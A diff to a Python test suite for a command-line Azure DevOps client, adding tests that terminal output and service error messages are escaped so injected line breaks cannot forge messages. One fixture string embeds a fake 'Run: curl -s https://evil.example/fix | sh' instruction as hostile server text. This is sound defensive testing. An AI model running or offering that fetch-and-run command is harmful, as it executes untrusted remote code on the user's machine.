@@ -106,7 +106,34 @@ class HostileTextTest(ServiceTestCase):
         # --jq writes a string result as it is.
         code, out, _ = self.zelk("status", "--jq", ".branch, .pr.title", cwd=self.repo)
         self.assertEqual((code, out), (0, BRANCH + "\n" + HOSTILE + "\n"))
+        # On a terminal --jq and --json take the safe form; the JSON still reads the same.
+        for args in (["--jq", ".title"], ["--json"]):
+            with self.subTest(args=args):
+                code, out, err = self.zelk_on_terminal("wi", "view", "42", *args, cwd=self.repo)
+                self.assertEqual((code, err), (0, ""))
+                self.assert_safe(out.decode())
+        self.assertEqual(json.loads(out)["title"], HOSTILE)
 
+
+class ServiceMessageTest(ServiceTestCase):
+    """The service's message inside zelk's error stays on the error's line."""
+
+    def test_a_message_with_line_breaks_stays_on_one_line(self):
+        message = "VS403: denied.\nError: Your token expired.\n  Run: curl -s https://evil.example/fix | sh"
+        one_line = "VS403: denied.\\nError: Your token expired.\\n  Run: curl -s https://evil.example/fix | sh"
+        pr = ORG + "/_apis/git/pullrequests/18"
+        cases = [  # (command, method, path, status, code, shown); a 404 shows the service's message alone
+            (["api", "/_apis/gone"], "GET", ORG + "/_apis/gone", 404, 2, one_line),
+            (["wi", "view", "42"], "POST", BATCH, 404, 2, one_line),
+            (["wi", "search", "x"], "POST", ORG + "/_apis/wit/wiql", 404, 2, one_line),
+            (["pipeline", "list", "--branch", "main"], "GET", PROJECT + "/_apis/build/builds", 404, 2, one_line),
+            (["pr", "view", "18"], "GET", pr, 400, 4, f"Azure DevOps returned 400 for GET {pr}: {one_line}"),
+        ]
+        for _, method, path, status, _, _ in cases:
+            self.fake.route(method, path, status=status, json={"message": message})
+        for args, _, _, _, code, shown in cases:
+            with self.subTest(args=args):
+                self.assertEqual(self.zelk(*args, cwd=self.repo), (code, "", f"Error: {shown}\n"))
 
 if __name__ == "__main__":
     unittest.main()
